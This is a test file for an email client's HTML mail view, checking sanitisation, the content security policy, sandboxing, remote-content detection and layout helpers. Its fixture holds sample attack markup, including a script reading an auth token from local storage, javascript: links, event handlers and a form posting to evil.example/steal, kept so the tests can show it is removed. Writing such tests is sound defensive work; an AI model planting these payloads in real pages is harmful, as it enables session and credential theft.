/*
 * Checks the pure functions behind the mail view without drawing a frame: sanitising a body,
 * choosing the content policy, detecting remote content, wrapping the document, writing colours
 * and following the height. Sanitised or wrapped HTML is mostly parsed again with `DOMParser` and
 * queried as a tree, so those assertions hold for what a browser would build rather than for one
 * spelling of the markup. The remote content cases run the sanitiser first, because the detector's
 * patterns are meant for its output.
 */
import { describe, expect, it } from 'vitest';
import { darkTokens, lightTokens } from '../theme/app_theme';
import {
  hasRemoteContent,
  hex,
  MAIL_CSP,
  MAIL_SANDBOX,
  mailPolicy,
  nextHeight,
  sanitizeMailHtml,
  wrapHtml,
} from './html_email_view';

/**
 * One message mixes what must go with what must stay, so the removal test cannot pass by emptying
 * the body: the second test reads the kept parts from the same result.
 */
const HOSTILE = [
  '<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<style>.note { color: #888 }</style></head><body>',
  '<p class="note" style="font-weight: bold">Hello</p>',
  '<script>parent.stolen = localStorage.getItem("capacitor-storage_auth_token")</script>',
  '<img src="https://cdn.example/logo.png" onerror="parent.x = 1" onload="parent.y = 1">',
  '<a href="javascript:parent.x = 1">js</a>',
  '<a href="JaVaScRiPt:parent.x = 1">mixed case js</a>',
  '<a href="data:text/html,<script>1</script>">data</a>',
  '<a href="intent://scan/#Intent;end">intent</a>',
  '<a href="https://example.com/ok" target="_top">fine</a>',
  '<form action="https://evil.example/steal"><input name="q"><button formaction="https://evil.example/">Go</button></form>',
  '<iframe src="https://evil.example/frame"></iframe><frameset></frameset>',
  '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
  '<svg><a href="javascript:1"><text>svg</text></a></svg>',
  '<link rel="stylesheet" href="https://evil.example/style.css">',
  '<div onclick="parent.x = 1" onmouseover="parent.x = 2">hover</div>',
  '</body></html>',
].join('\n');

/**
 * A document made by `DOMParser` runs no scripts and fetches no pictures, so even markup that
 * slipped through the sanitiser would only be inspected here.
 */
function parsed(html: string): Document {
  return new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html');
}

describe('sanitising a mail body', () => {
  // Sanitised once while the tests are collected; both tests share the result, so neither may
  // change `doc`.
  const clean = sanitizeMailHtml(HOSTILE);
  const doc = parsed(clean);

  it('removes scripts, handlers, script and data addresses, forms, frames, objects, meta, base and links', () => {
    for (const tag of [
      'script',
      'meta',
      'base',
      'form',
      'iframe',
      'frameset',
      'object',
      'embed',
      'svg',
      'link',
    ]) {
      expect(doc.querySelector(tag), tag).toBeNull();
    }
    // The HTML parser lower-cases attribute names, so the "on" prefix finds a handler in whatever
    // case it was written.
    const attributes = [...doc.querySelectorAll('*')].flatMap((el) => el.getAttributeNames());
    expect(attributes.filter((name) => name.startsWith('on'))).toEqual([]);
    expect(attributes).not.toContain('formaction');
    const hrefs = [...doc.querySelectorAll('a')].map((a) => a.getAttribute('href'));
    // A refused address costs the link its `href` but may leave the element, hence the null
    // filter; the one address left also proves that ordinary links survive.
    expect(hrefs.filter((h) => h !== null)).toEqual(['https://example.com/ok']);
    // Searches the raw string too, lower-cased to catch the mixed-case link, since the address
    // could sit somewhere other than an `href`.
    expect(clean.toLowerCase()).not.toContain('javascript:');
  });

  it("keeps the message's text, inline styles, style block and remote pictures", () => {
    expect(doc.querySelector('p.note')?.textContent).toBe('Hello');
    expect(doc.querySelector('p.note')?.getAttribute('style')).toBe('font-weight: bold');
    // The block comes from the message's head and survives because the sanitiser parses everything
    // as body content.
    expect(doc.querySelector('style')?.textContent).toContain('.note { color: #888 }');
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/logo.png');
    expect(doc.body.textContent).toContain('hover');
  });
});

describe('the document', () => {
  // Pinned whole: any loosening of the frame or its policy is a change to look at.
  it('is framed without scripts, and its policy loads nothing remote until the reader allows https', () => {
    // Exact equality matters: with `allow-scripts` beside it, a same-origin frame could reach its
    // parent and lift its own sandbox.
    expect(MAIL_SANDBOX).toBe('allow-same-origin');
    const common = [
      "default-src 'none'",
      "script-src 'none'",
      "style-src 'unsafe-inline'",
      "frame-src 'none'",
      "object-src 'none'",
      "form-action 'none'",
      "base-uri 'none'",
    ];
    // Sorting ignores the order of the directives, while an added, missing or altered one still
    // fails.
    const directives = (policy: string) => policy.split('; ').sort();
    expect(directives(mailPolicy(false))).toEqual([...common, 'img-src data: cid:', 'font-src data:'].sort());
    expect(directives(mailPolicy(true))).toEqual(
      [...common, 'img-src data: cid: https:', 'font-src data: https:'].sort(),
    );
    expect(MAIL_CSP).toBe(mailPolicy(false));
    // "https:" does not contain "http:", so this fails only if plain http is admitted.
    expect(mailPolicy(true)).not.toContain('http:');
  });

  it('carries the policy the reader chose and sends no referrer', () => {
    for (const remote of [false, true]) {
      const doc = new DOMParser().parseFromString(wrapHtml('<p>Hi</p>', lightTokens, remote), 'text/html');
      expect(doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content')).toBe(
        mailPolicy(remote),
      );
      expect(doc.querySelector('meta[name="referrer"]')?.getAttribute('content')).toBe('no-referrer');
    }
  });

  // Only addresses that load by themselves count: a link's `href` or an address in the text does
  // not, nor do embedded `data:` and `cid:` pictures.
  it.each([
    ['<img src="https://t.example/p.gif">', true],
    ['<img src=//t.example/p.gif>', true],
    ['<img srcset="https://t.example/p.gif 2x">', true],
    ['<table background="http://t.example/bg.png"></table>', true],
    ['<div style="background:url(&quot;https://t.example/bg.png&quot;)"></div>', true],
    ["<style>body { background: url( 'https://t.example/bg.png' ) }</style>", true],
    ['<style>@font-face { src: url(https://fonts.example/f.woff2) }</style>', true],
    ['<img src="data:image/png;base64,iVBORw0KGgo=">', false],
    ['<img src="cid:logo@mail">', false],
    ['<p>See https://example.com/page for details</p>', false],
    ['<a href="https://example.com/">a link</a>', false],
  ])('%s asks for remote content: %s', (html, remote) => {
    expect(hasRemoteContent(sanitizeMailHtml(html))).toBe(remote);
  });

  // A policy in a meta element does not govern what precedes it, so it has to come before the
  // style sheet and the body.
  it('puts the policy before everything else, then the style sheet in the look of the moment, then the body', () => {
    const html = wrapHtml('<p>Hi</p>', darkTokens);
    const lines = html.split('\n');
    expect(lines.slice(0, 5)).toEqual([
      '<!DOCTYPE html>',
      '<html>',
      '<head>',
      '<meta charset="utf-8">',
      `<meta http-equiv="Content-Security-Policy" content="${MAIL_CSP}">`,
    ]);
    expect(html).toContain('content="width=device-width, initial-scale=1.0, maximum-scale=5.0"');
    expect(html).toContain(`color: ${darkTokens.textPrimary.toLowerCase()}`);
    expect(html).toContain(`a { color: ${darkTokens.brand.toLowerCase()}; text-decoration: underline; }`);
    expect(html).toContain('color-scheme: dark');
    expect(html.indexOf('<body dir="auto">')).toBeGreaterThan(html.indexOf('</head>'));
    expect(html).toContain('<body dir="auto">\n<p>Hi</p>\n</body>');
    expect(html).not.toContain('<script');

    const doc = new DOMParser().parseFromString(wrapHtml('<p>Hi</p>', lightTokens), 'text/html');
    expect(doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content')).toBe(
      MAIL_CSP,
    );
    expect(doc.querySelector('style')?.textContent).toContain('img { max-width: 100% !important;');
  });

  // Short forms double each digit, and an eight-digit colour loses its last two, the opacity.
  it.each([
    ['#5B4FE0', '#5b4fe0'],
    ['#fff', '#ffffff'],
    ['#0A0B0C80', '#0a0b0c'],
  ])('writes %s as %s', (colour, text) => {
    expect(hex(colour)).toBe(text);
  });
});

describe('following the height', () => {
  // Clamping comes before the comparison: 25 becomes 40 and 9000 becomes 6000. A move of exactly 1
  // px (80 to 81) is ignored, 1.5 px is taken, and shrinking works as growing does. Infinity keeps
  // the current height instead of clamping to 6000.
  it.each([
    [80, 25, 40],
    [80, 9000, 6000],
    [80, 80.6, 80],
    [80, 81, 80],
    [80, 81.5, 81.5],
    [300, 120, 120],
    [80, Number.NaN, 80],
    [80, Number.POSITIVE_INFINITY, 80],
  ])('from %d, a measured %d gives %d', (current, measured, next) => {
    expect(nextHeight(current, measured)).toBe(next);
  });
});
